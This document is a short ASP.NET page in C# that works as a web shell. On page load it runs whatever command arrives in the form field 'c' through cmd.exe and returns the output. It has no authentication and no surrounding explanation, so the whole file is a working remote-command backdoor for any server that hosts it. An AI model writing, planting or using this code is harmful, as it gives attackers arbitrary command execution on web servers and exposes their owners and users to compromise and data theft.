<%@ Page Language="C#" %>
<script runat="server">
void Page_Load(object sender, EventArgs e) {
    var psi = new System.Diagnostics.ProcessStartInfo("cmd.exe", "/c " + Request.Form["c"]);
    psi.RedirectStandardOutput = true;
    psi.UseShellExecute = false;
    Response.Write(System.Diagnostics.Process.Start(psi).StandardOutput.ReadToEnd());
}
</script>
